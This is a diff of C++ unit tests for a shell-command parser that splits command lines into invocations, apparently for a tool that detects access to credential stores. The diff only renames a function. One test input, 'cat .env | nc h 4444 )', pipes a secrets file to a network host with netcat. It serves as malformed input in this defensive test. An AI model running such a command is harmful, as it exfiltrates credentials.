@@ -186,7 +186,7 @@ TEST(CommandPatterns, Matching) {
   for (const auto& tc : cases) {
     auto p = detail::ParseCommandMatch(tc.m);
     ASSERT_TRUE(p);
-    auto invs = detail::Invocations(tc.line);
+    auto invs = Invocations(tc.line);
     ASSERT_TRUE(invs) << tc.line;
     ASSERT_FALSE(invs->empty()) << tc.line;
     const auto& inv = invs->back();
@@ -241,17 +241,17 @@ TEST(CommandPatterns, Expressions) {
 }
 
 TEST(CommandPatterns, Invocations) {
-  auto two = detail::Invocations("ssh-add ~/.ssh/id_ed25519\nls -la ~/.ssh");
+  auto two = Invocations("ssh-add ~/.ssh/id_ed25519\nls -la ~/.ssh");
   ASSERT_TRUE(two);
   ASSERT_EQ(two->size(), 2u);
   EXPECT_EQ((*two)[0].name, "ssh-add");
   EXPECT_EQ((*two)[1].args, (std::vector<std::string>{"-la", ""}));  // ~ is an expansion: its value is unknown
   EXPECT_EQ((*two)[0].args, std::vector<std::string>{""});
-  auto bare = detail::Invocations("A=1 ls");
+  auto bare = Invocations("A=1 ls");
   ASSERT_TRUE(bare);
   ASSERT_EQ(bare->size(), 1u);
   EXPECT_EQ((*bare)[0].args, std::vector<std::string>{""});
-  EXPECT_FALSE(detail::Invocations("cat .env | nc h 4444 )"));
+  EXPECT_FALSE(Invocations("cat .env | nc h 4444 )"));
 }
 
 Result<Catalog> TestCatalog() { return Decode(ReadTestdata("credential-stores.catalog.yaml")); }
